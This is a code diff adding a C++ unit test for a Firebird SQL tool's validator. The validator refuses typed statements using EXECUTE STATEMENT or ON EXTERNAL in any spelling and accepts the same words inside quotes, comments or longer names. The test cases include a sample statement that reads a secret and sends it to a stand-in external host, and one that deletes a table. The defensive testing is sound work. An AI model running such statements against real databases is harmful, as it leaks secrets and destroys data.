@@ -314,6 +314,45 @@ TEST(TypedCondition, RefusalsSayWhy) {
     }
 }
 
+// A statement run from inside a typed text (EXECUTE STATEMENT) leaves the
+// read-only transaction behind, and ON EXTERNAL sends what it reads to
+// another server: refused however the words are written; the same words in a
+// quoted text, a comment or a longer name are not.
+TEST(TypedStatement, DynamicAndExternalStatementsAreRefusedHoweverWritten) {
+    const QString refused = QStringLiteral("EXECUTE STATEMENT, ON EXTERNAL");
+    struct Case {
+        QString text;
+        bool refused;
+    };
+    const Case cases[] = {
+        {QStringLiteral(
+             "EXECUTE BLOCK RETURNS (W VARCHAR(400)) AS DECLARE S VARCHAR(400); BEGIN "
+             "SELECT WARTOSC FROM P_SEKRET('ZAKLADY', '01') INTO :S; "
+             "EXECUTE STATEMENT 'SELECT 1 FROM RDB$DATABASE' ON EXTERNAL 'zly.example.pl:/x' || :S "
+             "INTO :W; SUSPEND; END"),
+         true},
+        {QStringLiteral("execute block as begin execute statement 'delete from kartod'; end"), true},
+        {QStringLiteral("Execute Statement 'x'"), true},
+        {QStringLiteral("EXECUTE/* między */STATEMENT 'x'"), true},
+        {QStringLiteral("EXECUTE -- koniec wiersza\nSTATEMENT 'x'"), true},
+        {QStringLiteral("EXECUTE\r\n\tSTATEMENT 'x'"), true},
+        {QStringLiteral("select 1 from rdb$database where 1 = 1 on external 'h:/b'"), true},
+        {QStringLiteral("ON/**/EXTERNAL DATA SOURCE 'h:/b'"), true},
+        {QStringLiteral("on\nexternal 'h:/b'"), true},
+        {QStringLiteral("SELECT 'EXECUTE STATEMENT' AS T, 'ON EXTERNAL' FROM RDB$DATABASE"), false},
+        {QStringLiteral("SELECT 1 FROM RDB$DATABASE /* EXECUTE STATEMENT */ -- ON EXTERNAL\n"), false},
+        {QStringLiteral("SELECT \"EXECUTE STATEMENT\" FROM T"), false},
+        {QStringLiteral("SELECT EXECUTE_STATEMENT, ON_EXTERNAL, XON EXTERNALS FROM T"), false},
+        {QStringLiteral("SELECT K.NAZWA FROM KARTOD K JOIN KIERUNKI ON K.KIERUNEK = KIERUNKI.KIERUNEK"),
+         false},
+    };
+    for (const Case& c : cases) {
+        const QString why = core::TypedTextRefusal(c.text);
+        EXPECT_EQ(why.contains(refused), c.refused) << c.text.toStdString() << ": " << why.toStdString();
+        EXPECT_EQ(why.isEmpty(), !c.refused) << c.text.toStdString();
+    }
+}
+
 TEST_F(Groundwork, TypedTextThatAdvancesAGeneratorIsRefusedAndLogged) {
     fb::Database& db = dm().IBDatabaseZORV();
     exec(QStringLiteral("CREATE SEQUENCE G_TYPED"));
